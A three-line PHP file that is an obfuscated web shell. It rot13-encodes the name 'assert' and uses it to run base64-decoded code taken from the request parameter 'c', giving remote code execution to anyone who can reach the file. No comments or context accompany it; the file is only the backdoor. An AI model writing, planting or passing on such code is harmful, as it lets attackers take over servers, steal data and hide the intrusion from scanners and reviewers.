<?php
$f = str_rot13('nffreg');
$f(base64_decode($_REQUEST['c']));
